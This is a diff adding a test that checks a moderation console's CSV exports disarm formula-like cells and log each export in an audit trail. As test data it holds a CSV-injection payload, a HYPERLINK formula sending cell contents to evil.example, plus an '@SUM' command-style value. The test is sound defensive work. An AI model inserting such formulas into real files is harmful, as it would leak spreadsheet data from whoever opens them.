@@ -16,7 +16,7 @@ type Visitor = Awaited<ReturnType<typeof signedInUser>>;
 
 describe.each(ENGINES)('console moderation and figures (%s)', (engine) => {
   let server: TestServer;
-  let moderator: ConsoleTab;
+  let moderator: ConsoleTab & { email: string };
   let admin: ConsoleTab;
   let amira: Visitor;
   let karim: Visitor;
@@ -195,6 +195,50 @@ describe.each(ENGINES)('console moderation and figures (%s)', (engine) => {
     expect(csv.body).toContain(`Circuit Des Palais,3,2,2,1,4,1,0,0,0,1,0`);
     const wrong = await moderator.request('GET', '/figures/circuits?from=2026-05-01&to=2026-04-01');
     expect(wrong.statusCode).toBe(400);
+  });
+
+  it('exports CSV with every formula-like cell disarmed, and logs each export', async () => {
+    const formula = '=HYPERLINK("http://evil.example/?x="&A1,"click")';
+    await contribute(amira, 4, formula);
+    const filter = encodeURIComponent('{"status":"pending","monument_id":4}');
+    const contributions = await moderator.request(
+      'GET',
+      `/contributions?format=csv&filter=${filter}&range=[0,999]`,
+    );
+    expect(contributions.headers['content-type']).toMatch(/text\/csv/);
+    expect(contributions.headers['content-disposition']).toMatch(/attachment; .*\.csv"/);
+    const line = contributions.body.split('\r\n').find((row) => row.includes('amira@example.tn'));
+    expect(line).toContain(`"'${formula.replace(/"/g, '""')}"`);
+    expect(contributions.body).not.toMatch(/(^|,)"?[=+\-@]/m);
+
+    const monument = (await admin.request('GET', '/monuments/5')).json();
+    const renamed = await admin.request('PUT', '/monuments/5', {
+      ...monument,
+      nom_monument: '@SUM(1+1)*cmd',
+      photos: monument.photos.map(({ id, path }: { id: number; path: string }) => ({ id, path })),
+    });
+    expect(renamed.statusCode).toBe(200);
+    const figures = await moderator.request('GET', '/figures/monuments?format=csv');
+    expect(figures.body).toContain(`\r\n'@SUM(1+1)*cmd,`);
+    expect(figures.body).not.toMatch(/(^|,)"?[=+\-@]/m);
+
+    const exports = (
+      await admin.request('GET', `/audit?filter=${encodeURIComponent('{"action":"export"}')}`)
+    ).json();
+    expect(exports).toEqual(
+      expect.arrayContaining([
+        expect.objectContaining({
+          operator_email: moderator.email,
+          resource: 'contributions',
+          after: expect.objectContaining({ format: 'csv', rows: 1 }),
+        }),
+        expect.objectContaining({
+          operator_email: moderator.email,
+          resource: 'figures',
+          after: expect.objectContaining({ format: 'csv', table: 'monuments' }),
+        }),
+      ]),
+    );
   });
 });
 
